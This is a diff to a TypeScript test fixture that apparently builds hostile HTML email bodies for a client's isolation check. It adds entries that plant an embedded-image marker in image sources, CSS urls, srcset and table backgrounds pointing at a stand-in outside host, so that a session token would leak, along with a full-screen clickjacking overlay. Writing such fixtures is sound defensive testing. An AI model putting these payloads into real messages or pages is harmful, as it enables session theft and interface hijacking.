@@ -2,13 +2,20 @@
  * Hostile HTML bodies for the details view's isolation check (test mode only). Each payload, if it
  * ever runs, calls the page's marker `hostileRan` with its number, or reaches for the host
  * "hostile.invalid" (navigation, a window, a frame, a submit, a style sheet or a script); overlays
- * try to cover the app or restyle it from inside the body. The check opens every one of them.
+ * try to cover the app or restyle it from inside the body. The last ones plant the embedded-image
+ * marker where no image of the message is, to have the session token sent to an outside host or
+ * shown; they carry an embedded image of their own as well. The check opens every one of them.
  */
+import { EMBEDDED_MARKER } from './bodies';
 
 export const HOSTILE_HOST = 'hostile.invalid';
 export const HOSTILE_MARKER = 'hostileRan';
+/** An outside host a body may show pictures from; it must never see the session token. */
+export const OUTSIDE_IMAGES_HOST = 'outside-images.invalid';
+export const FIRST_HOSTILE_ID = 95_001;
 
 const T = `https://${HOSTILE_HOST}`;
+const O = `https://${OUTSIDE_IMAGES_HOST}`;
 const M = (n: number) => `${HOSTILE_MARKER}(${n})`;
 
 /** One payload per entry; `{n}` is replaced by the entry's number, `{M}` by its marker call, `{T}` by the hostile origin. */
@@ -143,11 +150,51 @@ const PAYLOADS: readonly string[] = [
   '<div style="clip-path:none;position:fixed;bottom:0;right:0;width:100%;height:100%;z-index:2147483647;cursor:pointer" onclick="{M}"></div>',
 ];
 
+/** `{E}` is the marker, `{O}` the outside images' origin, `{OWN}` the source of the body's own embedded image. */
+const TOKEN_LEAKS: readonly string[] = [
+  '<img src="{O}/{n}.png?u={E}">',
+  '<img src="{O}/{n}.png?u={OWN}">',
+  '<div style="background-image:url({O}/{n}.png?u={E})">style url</div>',
+  '<style>.leak{n}{background:url("{O}/{n}.png?u={E}")}</style><p class="leak{n}">style sheet url</p>',
+  '<img src=\'{O}/{n}.png? src="{E}"\'>',
+  '<p title="{E}">{E}</p><a href="{O}/{n}?u={E}">link</a>',
+  '<img alt="{E}" src="{O}/{n}.png" srcset="{E} 2x"><input type="image" src="{E}">',
+  '<table background="{O}/{n}.png?u={E}"><tr><td>table</td></tr></table>',
+];
+/** Every planting of the list at once, for the journeys that quote a body into a reply. */
+export const ALL_LEAKS_BODY = PAYLOADS.length + TOKEN_LEAKS.length + 1;
+
+export interface HostileBody {
+  n: number;
+  html: string;
+  /** The body holds an embedded image of its own: the message's first embedded attachment. */
+  embedded: boolean;
+}
+
+/** The source of the embedded image a token-leak body carries. */
+export function ownEmbeddedSource(n: number): string {
+  return `${EMBEDDED_MARKER}id=${FIRST_HOSTILE_ID + n - 1}&order=1&embedded=true`;
+}
+
 /** The fixture's bodies, numbered from 1, with their placeholders filled in. */
-export function hostileBodies(): { n: number; html: string }[] {
-  return PAYLOADS.map((payload, i) => {
-    const n = i + 1;
-    const html = payload.replaceAll('{M}', M(n)).replaceAll('{T}', T).replaceAll('{n}', String(n));
-    return { n, html: `<div><p>Hostile body ${n}</p>${html}</div>` };
-  });
+export function hostileBodies(): HostileBody[] {
+  const fill = (payload: string, n: number) =>
+    payload
+      .replaceAll('{M}', M(n))
+      .replaceAll('{T}', T)
+      .replaceAll('{OWN}', ownEmbeddedSource(n))
+      .replaceAll('{E}', EMBEDDED_MARKER)
+      .replaceAll('{O}', O)
+      .replaceAll('{n}', String(n));
+  const plain = PAYLOADS.map((payload, i) => ({ n: i + 1, payload, embedded: false }));
+  const leaks = [...TOKEN_LEAKS, TOKEN_LEAKS.join('')].map((payload, i) => ({
+    n: PAYLOADS.length + i + 1,
+    payload: `<img src="{OWN}" alt="own picture">${payload}`,
+    embedded: true,
+  }));
+  return [...plain, ...leaks].map(({ n, payload, embedded }) => ({
+    n,
+    html: `<div><p>Hostile body ${n}</p>${fill(payload, n)}</div>`,
+    embedded,
+  }));
 }
